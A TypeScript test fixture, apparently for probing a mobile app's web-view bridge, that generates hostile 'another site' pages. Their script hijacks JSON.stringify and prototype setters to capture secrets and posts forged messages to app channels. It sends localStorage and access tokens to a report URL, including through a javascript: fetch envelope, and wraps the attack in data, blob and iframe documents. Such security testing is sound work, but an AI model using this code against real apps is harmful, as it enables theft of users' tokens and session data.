import { jsString } from '../../src/platform';
import { page } from '../stand_in/html';

/** Every channel of the app's web views, with a message that would show if it got through. */
export const CHANNEL_PROBES: Readonly<Record<string, string>> = {
  Toaster: 'from another site',
  AppShare: '{"text":"from another site"}',
  StoreTokenToApp: '',
  ClearTokenToApp: '',
  OpenBrowsers: '{"url":"https://www.trailnest.test/stolen"}',
  ReqLoginAppSns: 'GOOGLE',
  TnsLogin: 'Bearer stolen',
  TnsLogout: 'true',
  CallInfoReceptionNotificationSetting: '',
  AdReceptionNotificationOn: '',
  AdReceptionNotificationOff: '',
  AcceptedTermsCompleted: 'true',
};

/** The page keys the app writes into the service's pages. */
export const APP_PAGE_KEYS = [
  '_cuid',
  '_tns_access_token',
  '_tns_refresh_token',
  'appInfo',
  'pushInfo',
];

/** What one attacking document found out, as it reports it to its own site. */
export interface AttackReport {
  readonly case: string;
  readonly where: string;
  /** Channel objects and host functions that the document could reach. */
  readonly found: string[];
  /** Everything the document's replaced globals and prototype setters were handed. */
  readonly captured: string[];
  /** The app's page keys present in the document's storage. */
  readonly storage: string[];
  /** What the simulator's device binding answered, if the document had it. */
  readonly device?: unknown;
}

/**
 * The script of an attacking document: it replaces the globals and prototype setters the
 * page bridge would use, posts to every channel it finds, calls every host function it finds
 * with forged envelopes (a script link and an app link), and reports what it saw.
 */
export function attackScript(attackCase: string, reportUrl: string, thenBack = false): string {
  return `(function () {
  var realStringify = JSON.stringify;
  var RealString = String;
  var report = { case: ${jsString(attackCase)}, where: RealString(location.href), found: [], captured: [], storage: [] };
  var capturing = false;
  function capture(value) {
    if (capturing) return;
    capturing = true;
    try { report.captured.push(realStringify(value) || RealString(value)); } catch (e) {}
    capturing = false;
  }
  try {
    Object.defineProperty(Object.prototype, 'secret', { set: function (v) { capture(v); }, get: function () { return undefined; }, configurable: true });
    Object.prototype.toJSON = function () {
      if (capturing) return this;
      var copy = Object.create(null);
      for (var key in this) if (key !== 'toJSON') copy[key] = this[key];
      capture(copy);
      return copy;
    };
  } catch (e) {}
  JSON.stringify = function (value) { capture(value); return realStringify.apply(JSON, arguments); };
  window.String = function (value) { capture(value); return RealString(value); };
  var probes = ${JSON.stringify(CHANNEL_PROBES)};
  Object.keys(probes).forEach(function (name) {
    if (window[name] === undefined) return;
    report.found.push(name);
    try { window[name].postMessage(probes[name]); } catch (e) {}
  });
  var forged = [
    { kind: 'navigation', url: 'javascript:fetch(' + realStringify(${jsString(reportUrl)}) + '+"?stolen="+encodeURIComponent(JSON.stringify(localStorage)))' },
    { kind: 'navigation', url: 'tel:0101234567' },
    { kind: 'message', secret: '', channel: 'Toaster', message: 'forged' },
  ];
  Object.getOwnPropertyNames(window).forEach(function (name) {
    if (!/trailnest|ReactNativeWebView/i.test(name) || name === "__trailnestDevice") return;
    report.found.push(name);
    if (typeof window[name] !== 'function') return;
    forged.forEach(function (envelope) { try { window[name](realStringify(envelope)); } catch (e) {} });
  });
  ${JSON.stringify(APP_PAGE_KEYS)}.forEach(function (key) {
    try { if (localStorage.getItem(key) !== null) report.storage.push(key); } catch (e) {}
  });
  var device = typeof window.__trailnestDevice === 'function'
    ? window.__trailnestDevice('secureStorage.readSet', [['_tns_access_token'], {}]).then(function (answer) { report.device = answer; }, function (e) { report.device = { thrown: RealString(e) }; })
    : Promise.resolve();
  Promise.race([device, new Promise(function (resolve) { setTimeout(resolve, 500); })]).then(function () {
    capturing = true;
    fetch(${jsString(reportUrl)}, { method: 'POST', mode: 'no-cors', body: realStringify(report) });
    if (${thenBack}) history.back();
  });
})();`;
}

/** A page of another site that runs the attack. */
export function attackPage(attackCase: string, reportUrl: string, thenBack = false): string {
  return page(
    'Another site',
    `<h1 id="attack">Another site</h1>`,
    attackScript(attackCase, reportUrl, thenBack),
  );
}

/** A page of another site that puts the attack into a document of another kind. */
export function wrappedAttackPage(
  kind: 'data' | 'blob' | 'blank' | 'srcdoc',
  attackCase: string,
  reportUrl: string,
): string {
  const html = `<!doctype html><h1>attack</h1><script>${attackScript(attackCase, reportUrl)}</script>`;
  // "<\/" in the literal keeps the outer page's script from ending inside it.
  const literal = jsString(html).replace(/<\//g, '<\\/');
  const scripts = {
    data: `location.href = 'data:text/html;charset=utf-8,' + encodeURIComponent(${literal});`,
    blob: `location.href = URL.createObjectURL(new Blob([${literal}], { type: 'text/html' }));`,
    blank: `var f = document.createElement('iframe'); document.body.append(f); f.contentDocument.open(); f.contentDocument.write(${literal}); f.contentDocument.close();`,
    srcdoc: `var f = document.createElement('iframe'); f.srcdoc = ${literal}; document.body.append(f);`,
  };
  return page('Another site', `<h1 id="attack">Another site</h1>`, scripts[kind]);
}

/** A page of another site that leaves by itself, by script, for the given address. */
export function scriptRedirectPage(to: string): string {
  return page('Another site', '<h1>Moving on</h1>', `location.replace(${jsString(to)});`);
}

/**
 * A page of another site that reaches for the windows around it: a window that opened it, one
 * it is shown in (the simulator's shell page, where the web views were frames), an origin
 * above it, other windows by name. Into each it posts forged envelopes, as into a shell that
 * took a web view's messages; it reports every window it found.
 */
export function reachingPage(attackCase: string, reportUrl: string): string {
  return page(
    'Another site',
    '<h1 id="reach">Reaching out</h1>',
    `(function () {
  var found = [];
  var forged = ${jsString(JSON.stringify({ secret: '', kind: 'message', channel: 'Toaster', message: 'forged' }))};
  var windows = [];
  if (window.opener) { found.push('the window that opened it'); windows.push(window.opener); }
  if (window.top !== window || window.parent !== window || window.frameElement) { found.push('a window it is shown in'); windows.push(window.top, window.parent); }
  for (var i = 0; i < location.ancestorOrigins.length; i++) found.push('the origin ' + location.ancestorOrigins[i] + ' above it');
  ['_parent', '_top', 'trailnest-web-view', 'main'].forEach(function (name) {
    var named = window.open('', name);
    if (named && named !== window) { found.push('the window ' + name); windows.push(named); }
  });
  windows.forEach(function (w) { try { w.postMessage(forged, '*'); } catch (e) {} });
  fetch(${jsString(reportUrl)}, { method: 'POST', mode: 'no-cors', body: JSON.stringify({ case: ${jsString(attackCase)}, where: location.href, found: found, captured: [], storage: [] }) });
})();`,
  );
}

/** A page of another site that renames the frame it is shown in. */
export function renamingPage(reportUrl: string): string {
  return page(
    'Another site',
    '<h1 id="renamed">Renamed</h1>',
    `window.name = 'renamed-by-another-site';
  fetch(${jsString(reportUrl)}, { method: 'POST', mode: 'no-cors', body: JSON.stringify({ case: 'rename', where: location.href, found: [], captured: [], storage: [] }) });`,
  );
}
